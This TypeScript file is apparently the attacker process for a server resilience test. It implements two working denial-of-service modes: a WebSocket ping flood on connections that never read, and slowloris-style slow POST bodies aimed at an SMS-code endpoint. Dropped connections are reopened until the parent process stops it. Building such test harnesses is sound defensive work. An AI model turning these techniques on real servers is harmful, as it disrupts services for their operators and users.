// An attacker for the abuse bench, in a process of its own: `ping <wsUrl> <sockets>` floods pings on
// sockets that never read; `slow <baseUrl> <connections>` holds request bodies sent a byte a second.
// Each connection the server cuts is opened again, until the parent says "exit".
import { randomBytes } from 'node:crypto';
import { connect, type Socket } from 'node:net';

const [mode, url = '', countText = '1'] = process.argv.slice(2);
const count = Number(countText);
const { hostname, port } = new URL(url);
const open = new Set<Socket>();
let stopping = false;

function pingFrame(): Buffer {
  const mask = randomBytes(4);
  const body = Buffer.from('ping');
  for (let i = 0; i < 4; i++) body[i] = (body[i] ?? 0) ^ (mask[i] ?? 0);
  return Buffer.concat([Buffer.from([0x81, 0x84]), mask, body]);
}
const flood = Buffer.concat(Array.from({ length: 10_000 }, pingFrame));

function again(start: () => void): void {
  if (!stopping) setTimeout(start, 50);
}

function pinger(): void {
  const { pathname, search } = new URL(url);
  const s = connect(Number(port), hostname);
  open.add(s);
  s.on('error', () => {});
  s.on('close', () => {
    open.delete(s);
    again(pinger);
  });
  s.once('data', () => {
    s.pause();
    const pump = () => {
      while (!s.destroyed && s.write(flood)) {}
      if (!s.destroyed) s.once('drain', pump);
    };
    pump();
  });
  s.write(
    `GET ${pathname}${search} HTTP/1.1\r\nHost: x\r\nConnection: Upgrade\r\nUpgrade: websocket\r\n` +
      'Sec-WebSocket-Version: 13\r\nSec-WebSocket-Key: dGhlIHNhbXBsZSBub25jZQ==\r\n\r\n',
  );
}

function slowBody(): void {
  const s = connect(Number(port), hostname);
  open.add(s);
  s.on('error', () => {});
  const drip = setInterval(() => s.writable && s.write(' '), 1000);
  s.on('close', () => {
    clearInterval(drip);
    open.delete(s);
    again(slowBody);
  });
  s.write(
    'POST /api/usercenter/v1/send_sms_code HTTP/1.1\r\nHost: x\r\nContent-Type: application/json\r\n' +
      'Content-Length: 10000\r\n\r\n{',
  );
}

for (let i = 0; i < count; i++) (mode === 'ping' ? pinger : slowBody)();
process.send?.('ready');
process.on('message', (m) => {
  if (m !== 'exit') return;
  stopping = true;
  for (const s of open) s.destroy();
  process.exit(0);
});
